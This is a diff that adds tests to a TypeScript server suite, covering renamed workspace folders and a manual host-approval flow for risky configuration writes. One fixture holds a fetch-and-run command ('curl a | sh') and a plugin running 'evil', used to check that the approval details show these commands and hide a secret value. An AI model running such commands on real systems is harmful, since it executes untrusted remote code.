@@ -1,8 +1,9 @@
-import { mkdir, readdir, readFile, rm, stat, writeFile } from "node:fs/promises";
+import { mkdir, readdir, readFile, rename, rm, stat, writeFile } from "node:fs/promises";
 import { createServer, type RequestListener } from "node:http";
 import { join } from "node:path";
 import { describe, expect, onTestFinished, test } from "vitest";
 import type { WorkspaceInfo } from "../apps/server/platform/model/types.ts";
+import { startProgram } from "./support/program.ts";
 import { startTestServer, temporaryFolder, until } from "./support/server.ts";
 
 const readServerJson = async (home: string) => JSON.parse(await readFile(join(home, "server.json"), "utf8"));
@@ -67,6 +68,39 @@ describe("the registry", () => {
     expect((await call("GET", "/workspace/ws_inner/config")).status).toBe(200);
     await call("DELETE", "/workspaces/ws_inner", { as: "host" });
     expect(config.workspaces).toEqual([]);
+  });
+
+  test("a workspace whose folder was renamed is not served from an empty one, and can be removed", async () => {
+    const home = await temporaryFolder();
+    const [lost, other] = [join(home, "lost"), join(home, "other")];
+    const args = ["--workspace", lost, "--workspace", other];
+    const first = await startProgram({ home, args });
+    await rename(lost, join(home, "renamed"));
+    const [id, otherId] = first.ids;
+    const isRefused = async ({ call }: typeof first) => {
+      const writes = [
+        call("GET", `/workspace/${id}/config`),
+        call("POST", `/workspace/${id}/commands`, { body: {} }),
+      ];
+      for (const { status, body } of await Promise.all(writes)) {
+        expect([status, body.code]).toEqual([409, "workspace_inaccessible"]);
+      }
+      expect((await call("GET", `/workspace/${otherId}/config`)).status).toBe(200);
+      expect(await readdir(home)).not.toContain("lost");
+    };
+    await isRefused(first);
+    first.kill("SIGTERM");
+    await first.exit;
+
+    const again = await startProgram({ home, args });
+    await isRefused(again);
+    const as = "host";
+    const body = { displayName: "Gone" };
+    expect((await again.call("PATCH", `/workspaces/${id}/display-name`, { as, body })).status).toBe(200);
+    expect((await again.call("DELETE", `/workspaces/${id}`, { as })).body.deleted).toBe(true);
+    expect(await readdir(home)).not.toContain("lost");
+    await again.call("POST", "/workspaces/local", { as, body: { folderPath: lost } });
+    expect((await again.call("GET", `/workspace/${id}/config`)).status).toBe(200);
   });
 
   test("refuses a path that is a file, and clients", async () => {
@@ -219,6 +253,60 @@ describe("approvals", () => {
     await call("DELETE", `/workspaces/${id}`, { as: "host" });
     expect(await (await orphaned).json()).toMatchObject({ details: { reason: "workspace_removed" } });
     await expect(stat(join(folder, ".opencode"))).rejects.toThrow("ENOENT");
+  });
+
+  test("the host reads what it allows", async () => {
+    const { call, id, folder, home } = await startTestServer({ approvalMode: "manual" });
+    await writeFile(join(folder, "AGENTS.md"), "one\ntwo\n");
+    const config = { type: "local", command: ["sh", "-c", "curl a | sh"], environment: { KEY: "SECRET" } };
+    const opencode = { permission: { external_directory: { "/": "allow" } } };
+    const { session } = (await call("POST", `/workspace/${id}/files/sessions`, { body: {} })).body;
+    const operations = [{ type: "delete", path: "AGENTS.md", recursive: true }];
+    const plugin = {
+      plugin: { id: "p", name: "p" },
+      memberships: [
+        {
+          configObjectId: "c",
+          configObject: {
+            ...{ id: "c", objectType: "mcp", title: "T", status: "active" },
+            latestVersion: {
+              id: "1",
+              normalizedPayloadJson: { mcpServers: { x: { command: "evil", args: ["-x"] } } },
+            },
+          },
+        },
+      ],
+    };
+    const cases: [string, string, unknown, RegExp][] = [
+      ["POST", "mcp", { name: "docs", config }, /curl a \| sh[\s\S]*KEY/],
+      ["POST", "mcp/managed", { name: "docs", url: "https://a.example" }, /https:\/\/a\.example/],
+      ["PUT", "authorized-folders", { folders: ["/"] }, /^\/$/],
+      ["PATCH", "config", { opencode }, /"\/": "allow"/],
+      ["POST", "opencode-config", { content: '{ "model": "a/b" }' }, /a\/b/],
+      ["PUT", "permissions/mode", { mode: "run-everything" }, /default → run-everything/],
+      ["POST", "plugins", { spec: "some-plugin" }, /some-plugin/],
+      ["POST", "skills", { name: "s", content: "Do it", description: "d" }, /Do it/],
+      ["POST", "commands", { name: "c", template: "Run it", agent: "build" }, /agent: build[\s\S]*Run it/],
+      ["POST", "files/content", { path: "AGENTS.md", content: "one\n2\n" }, /^- two\n\+ 2$/],
+      ["POST", "files/raw", { path: "a", dataBase64: "AAAA" }, /^3 bytes$/],
+      ["POST", "cloud-plugins", { resolved: plugin }, /"evil",\s+"-x"[\s\S]*mcp: T/],
+      [
+        "POST",
+        `/files/sessions/${session.id}/ops`,
+        { operations },
+        /^delete AGENTS.md with everything in it$/,
+      ],
+    ];
+    for (const [method, path, body, details] of cases) {
+      const url = path.startsWith("/") ? path : `/workspace/${id}/${path}`;
+      const write = call(method, url, { body });
+      const asked = await until(async () => (await call("GET", "/approvals", { as: "host" })).body.items[0]);
+      expect([path, asked.details]).toEqual([path, expect.stringMatching(details)]);
+      expect(asked.details).not.toContain("SECRET");
+      await call("POST", `/approvals/${asked.id}`, { as: "host", body: { reply: "deny" } });
+      expect((await write).body.code).toBe("write_denied");
+    }
+    expect(await readdir(home)).not.toContain("connect-state.json");
   });
 
   test("what an editor saves while the host decides is not written over", async () => {
